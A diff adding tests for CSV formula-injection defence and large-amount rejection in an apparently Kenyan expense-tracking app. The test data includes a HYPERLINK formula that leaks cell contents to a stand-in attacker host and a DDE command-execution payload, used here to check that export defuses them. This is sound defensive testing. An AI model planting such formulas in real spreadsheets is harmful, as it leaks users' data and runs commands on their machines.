@@ -56,6 +56,39 @@ describe('export format', () => {
   });
 });
 
+describe('spreadsheet formulas', () => {
+  const texts = ['=HYPERLINK("http://evil.example/?"&A1)', "=cmd|' /C calc'!A0", '+254712345678', '-50 refund', '@SUM(A1:A9)', "'quoted", "''twice", "'=already", 'Mama Mboga', "O'Brien", '\t=tabbed'];
+
+  it('defuses every text cell a spreadsheet would run and reads each text back as it was', async () => {
+    const records = texts.map((text, i) => new Transaction({
+      id: `x${String(i).padStart(2, '0')}`, title: text, amount: 100 + i, isExpense: true, date: makeDate(2026, 10, 3),
+      category: text.startsWith('\t') ? 'Food' : text, note: text, mpesaId: i === 0 ? '=SD41XK2P9Q' : null,
+    }));
+    const csv = buildCsv(records);
+    for (const line of splitCsvLines(csv).slice(1)) {
+      for (const cell of line.split(',').slice(1)) expect(cell).not.toMatch(/^[=+\-@\t]/);
+    }
+    const { result, stored: unordered } = await importText(csv);
+    expect(result).toEqual({ imported: texts.length, skipped: 0 });
+    const stored = [...unordered].sort((a, b) => a.amount - b.amount);
+    // The import trims as before, so only a leading tab is lost.
+    const expected = texts.map((t) => t.trim());
+    expect(stored.map((t) => t.title)).toEqual(expected);
+    expect(stored.map((t) => t.note)).toEqual(expected);
+    expect(stored[0].mpesaId).toBe('=SD41XK2P9Q');
+  });
+
+  it.each([
+    ["'=1+1", '=1+1'],
+    ["''x", "'x"],
+    ["'plain", "'plain"],
+    ["  '-5  ", "'-5"],
+  ])('reads a hand-made cell %j as %j', async (cell, title) => {
+    const { stored } = await importText(file(row(`7/3/2025,${cell},Food,Expense,100,,`)));
+    expect(stored[0].title).toBe(title);
+  });
+});
+
 describe('reading lines', () => {
   it.each([
     ['', []],
@@ -113,6 +146,7 @@ describe('import', () => {
     ['extra columns, CRLF', [CSV_HEADER, '7/3/2025,A,Food,Expense,100,,,more,stuff', ''].join('\r\n'), { imported: 1, skipped: 0 }],
     ['lone CR line ends', [CSV_HEADER, '7/3/2025,A,Food,Income,100,,', '8/3/2025,B,Food,Income,5,,'].join('\r'), { imported: 2, skipped: 0 }],
     ['1,500 splits into amount 1', file(row('7/3/2025,Rent,Rent,Expense,1,500,,')), { imported: 1, skipped: 0 }],
+    ['amounts beyond KSh 1,000,000,000', file(row('7/3/2025,A,Food,Expense,1e308,,'), row('7/3/2025,B,Food,Expense,1000000000.01,,'), row(`7/3/2025,C,Food,Expense,${'9'.repeat(400)},,`), row('7/3/2025,D,Food,Expense,1000000000,,')), { imported: 1, skipped: 3 }],
   ])('%s', async (_name, text, counts) => {
     expect((await importText(text)).result).toEqual(counts);
   });
